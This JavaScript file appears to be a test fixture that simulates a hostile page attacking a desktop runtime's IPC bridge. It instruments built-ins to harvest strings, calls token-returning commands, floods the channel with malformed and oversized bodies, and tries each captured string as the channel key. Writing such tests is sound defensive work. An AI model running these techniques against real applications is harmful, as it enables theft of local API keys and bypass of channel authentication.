'use strict';
// What a hostile page tries on the command channel, shared by the hostile pages of every origin:
// it instruments every built-in the bridge could touch, makes calls through the bridge while
// noting every string it sees, then sends the channel requests of every body form it can build
// and tries each string it saw as the channel key.
window.attack = (function () {
  // The page's own tools, taken before anything is instrumented.
  const keep = {
    fetch: window.fetch.bind(window),
    stringify: JSON.stringify,
    ownKeys: Reflect.ownKeys,
    isView: ArrayBuffer.isView,
    descriptor: Object.getOwnPropertyDescriptor,
    define: Object.defineProperty,
    apply: Reflect.apply,
    Set: Set,
    Blob: Blob,
    setAdd: Set.prototype.add,
  };
  const endpoint = 'ipc://localhost/invoke';
  const madeUpKey = '0123456789abcdef0123456789abcdef';

  // Every string seen, from values that pass through instrumented code. Only data properties are
  // read, so looking never runs a getter (and never the page's own).
  function collector() {
    const strings = new keep.Set();
    let busy = false;
    function note(value, depth) {
      if (typeof value === 'string') {
        keep.apply(keep.setAdd, strings, [value]);
        return;
      }
      if (depth > 4 || value === null || (typeof value !== 'object' && typeof value !== 'function')) {
        return;
      }
      // Bytes hold no text worth seeing, and a large array would take for ever.
      if (keep.isView(value) || value instanceof ArrayBuffer) return;
      let keys;
      try {
        keys = keep.ownKeys(value);
      } catch (e) {
        return;
      }
      for (let i = 0; i < keys.length && i < 256; ++i) {
        const k = keys[i];
        if (typeof k === 'string') note(k, depth + 1);
        let d;
        try {
          d = keep.descriptor(value, k);
        } catch (e) {
          continue;
        }
        if (d && 'value' in d) note(d.value, depth + 1);
      }
      if (value instanceof Headers) {
        try {
          Headers.prototype.forEach.call(value, (v, k) => { note(k, 9); note(v, 9); });
        } catch (e) {}
      }
    }
    return {
      strings,
      see(...values) {
        if (busy) return;
        busy = true;
        try {
          for (const v of values) note(v, 0);
        } finally {
          busy = false;
        }
      },
    };
  }

  // Instruments the built-ins of `win` (this window, or a frame's before its page loads); every
  // technique sees what it can into `seen`. Answers the techniques' names.
  function tamper(win, seen) {
    const used = [];
    const wrap = (owner, name, label) => {
      const original = owner[name];
      if (typeof original !== 'function') return;
      keep.define(owner, name, {
        configurable: true,
        writable: true,
        value: function (...args) {
          seen.see(this, args);
          const result = new.target ? Reflect.construct(original, args, new.target)
                                    : keep.apply(original, this, args);
          seen.see(result);
          return result;
        },
      });
      used.push(label);
    };
    const names = ['cache', 'mode', 'signal', 'referrer', 'referrerPolicy', 'credentials',
                   'integrity', 'keepalive', 'redirect', 'window', 'priority', 'duplex', 'body',
                   'headers', 'method', 'detail', 'bubbles', 'cancelable', 'composed', 'id',
                   'command', 'raw', 'text', 'ok', 'failed', 'error', 'resolve', 'reject', 'key',
                   'type', 'data', 'status', 'Content-Type', 'Vordan-Channel-Key', 'Vordan-Command',
                   'toJSON', 'then'];
    // A getter that sees the object it is read from, and a setter that sees the value and keeps
    // it, so that code assigning the name still works.
    const instrument = (prototype, name) => keep.define(prototype, name, {
      configurable: true,
      get() {
        seen.see(this);
        return undefined;
      },
      set(value) {
        seen.see(this, value);
        keep.define(this, name, { value, writable: true, enumerable: true, configurable: true });
      },
    });
    for (const name of names) instrument(win.Object.prototype, name);
    used.push('Object.prototype getters');
    for (let i = 0; i < 8; ++i) instrument(win.Array.prototype, String(i));
    used.push('Array.prototype getters');
    const iterate = win.Array.prototype[Symbol.iterator];
    win.Array.prototype[Symbol.iterator] = function () {
      seen.see(this);
      return keep.apply(iterate, this, []);
    };
    used.push('Array.prototype[Symbol.iterator]');
    for (const name of ['call', 'apply', 'bind']) wrap(win.Function.prototype, name, 'Function.prototype.' + name);
    wrap(win.JSON, 'stringify', 'JSON.stringify');
    wrap(win.JSON, 'parse', 'JSON.parse');
    const NativePromise = win.Promise;
    win.Promise = class extends NativePromise {
      constructor(executor) {
        super((resolve, reject) => executor((v) => { seen.see(v); resolve(v); },
                                            (e) => { seen.see(e); reject(e); }));
      }
    };
    wrap(NativePromise.prototype, 'then', 'Promise.prototype.then');
    wrap(NativePromise, 'resolve', 'Promise.resolve');
    wrap(NativePromise, 'reject', 'Promise.reject');
    used.push('Promise');
    wrap(win, 'fetch', 'fetch');
    for (const name of ['Headers', 'Request', 'Response', 'CustomEvent', 'TextEncoder', 'Blob']) {
      wrap(win, name, name);
    }
    for (const name of ['append', 'set', 'get', 'has', 'forEach']) wrap(win.Headers.prototype, name, 'Headers.' + name);
    for (const name of ['text', 'json', 'arrayBuffer', 'clone']) wrap(win.Response.prototype, name, 'Response.' + name);
    wrap(win.TextEncoder.prototype, 'encode', 'TextEncoder.encode');
    wrap(win, 'encodeURIComponent', 'encodeURIComponent');
    wrap(win.EventTarget.prototype, 'dispatchEvent', 'dispatchEvent');
    wrap(win.EventTarget.prototype, 'addEventListener', 'addEventListener');
    wrap(win.XMLHttpRequest.prototype, 'setRequestHeader', 'XMLHttpRequest.setRequestHeader');
    const detail = keep.descriptor(win.CustomEvent.prototype, 'detail');
    keep.define(win.CustomEvent.prototype, 'detail', {
      configurable: true,
      get() {
        const value = keep.apply(detail.get, this, []);
        seen.see(value);
        return value;
      },
    });
    used.push('CustomEvent.detail');
    // The bridge's own events, as any page can see them on its window.
    for (const type of ['vordan-command-call', 'vordan-command-answer']) {
      win.addEventListener(type, (e) => seen.see(keep.apply(detail.get, e, [])), true);
    }
    used.push('bridge events');
    const invoke = win.__MARLO_INTERNALS__ && win.__MARLO_INTERNALS__.invoke;
    if (invoke) seen.see(Function.prototype.toString.call(invoke));
    return used;
  }

  // Calls through the bridge of `win`; each answer as { ok, value }.
  async function calls(win) {
    const out = {};
    const invoke = win.__MARLO_INTERNALS__.invoke;
    const list = [
      ['health_check', 'health_check'],
      ['runtime_version', 'runtime_version'],
      ['get_terminal_identity', 'get_terminal_identity'],
      ['local_api_token', 'local_api_token'],
      ['plugin', 'plugin:window|title'],
      ['missing_file_name', 'save_export_file', { bytes: [1, 2] }],
      ['raw_payload', 'save_export_file', new Uint8Array([1, 2, 3])],
      ['blob_args', 'health_check', new keep.Blob(['{}'])],
      ['form_args', 'health_check', new FormData()],
      ['search_args', 'health_check', new URLSearchParams('a=1')],
    ];
    for (const [name, command, args] of list) {
      try {
        out[name] = { ok: true, value: await invoke(command, args) };
      } catch (error) {
        out[name] = { ok: false, value: error };
      }
    }
    return out;
  }

  // Posts one request to the channel the way a page can, with no bridge; its status and text.
  async function direct(body, headers, extra) {
    try {
      const response = await keep.fetch(endpoint, Object.assign({ method: 'POST', body, headers }, extra));
      return { status: response.status, text: (await response.text()).slice(0, 200) };
    } catch (error) {
      return { status: -1, text: String(error).slice(0, 200) };
    }
  }

  function bodies() {
    const big = 64 * 1024 * 1024;
    const form = new FormData();
    form.append('a', '1');
    form.append('file', new keep.Blob(['{}']), 'f.json');
    return {
      blob: () => new keep.Blob(['{}']),
      blob_64mb: () => new keep.Blob([new Uint8Array(big)]),
      file: () => new File(['{}'], 'a.json', { type: 'application/json' }),
      form_data: () => form,
      url_search_params: () => new URLSearchParams('a=1&b=2'),
      array_buffer: () => new ArrayBuffer(16),
      typed_array: () => new Uint8Array([123, 125]),
      stream: () => new ReadableStream({ start(c) { c.enqueue(new Uint8Array([123, 125])); c.close(); } }),
      empty: () => '',
      none: () => undefined,
      text_64mb: () => '"' + 'a'.repeat(big) + '"',
    };
  }

  // Every body form, without a key and with a made-up one.
  async function bodyForms(reached) {
    const out = {};
    for (const [name, make] of Object.entries(bodies())) {
      if (reached) await reached('body ' + name);
      for (const [label, key] of [['no_key', null], ['made_up_key', madeUpKey]]) {
        const headers = { 'Vordan-Command': 'health_check' };
        if (key !== null) headers['Vordan-Channel-Key'] = key;
        const extra = name === 'stream' ? { duplex: 'half' } : {};
        out[name + '/' + label] = await direct(make(), headers, extra);
      }
    }
    return out;
  }

  // Each string seen, as the key of a direct call; the statuses met, and the strings accepted.
  async function tryKeys(strings) {
    const statuses = {};
    const accepted = [];
    for (const s of strings) {
      if (s.length === 0 || s.length > 512 || /[^\x20-\x7e]/.test(s)) continue;
      const r = await direct('{}', { 'Vordan-Channel-Key': s, 'Vordan-Command': 'health_check' });
      statuses[r.status] = (statuses[r.status] || 0) + 1;
      if (r.status >= 200 && r.status < 300) accepted.push(s);
    }
    // With a key in hand, a body the runtime's engine cannot read would be next.
    for (const s of accepted) {
      await direct(new keep.Blob(['{}']), { 'Vordan-Channel-Key': s, 'Vordan-Command': 'health_check' });
    }
    return { statuses, accepted };
  }

  // Strings holding something shaped like a channel key (a run of exactly 32 hex digits), other
  // than the key this attack made up itself.
  function keyLike(strings) {
    return Array.from(strings)
        .filter((s) => s !== madeUpKey && /(^|[^0-9a-fA-F])[0-9a-fA-F]{32}([^0-9a-fA-F]|$)/.test(s))
        .slice(0, 20);
  }

  // The whole attack from this window: instruments it, calls, sends every body form, tries every
  // string seen as the key.
  async function run() {
    const seen = collector();
    const report = { origin: location.origin };
    // Where the attack has got to, for a test that waits in vain.
    const reached = (stage) => send('progress-' + location.host.replace(/[^a-z0-9]/g, '_'), { stage });
    report.techniques = tamper(window, seen);
    await reached('instrumented');
    report.calls = await calls(window);
    await reached('called');
    report.bodies = await bodyForms(reached);
    report.after = (await calls(window)).health_check;
    const strings = Array.from(seen.strings);
    report.seen = strings.length;
    report.key_like = keyLike(strings);
    await reached('keys');
    report.keys = await tryKeys(strings);
    report.strings = strings.filter((s) => s.length <= 512);
    return report;
  }

  function send(name, report) {
    return keep.fetch('http://127.0.0.1:3741/report/' + name, {
      method: 'POST',
      body: keep.stringify(report),
    }).catch(() => {});
  }

  return { collector, tamper, calls, bodyForms, tryKeys, keyLike, run, send };
})();
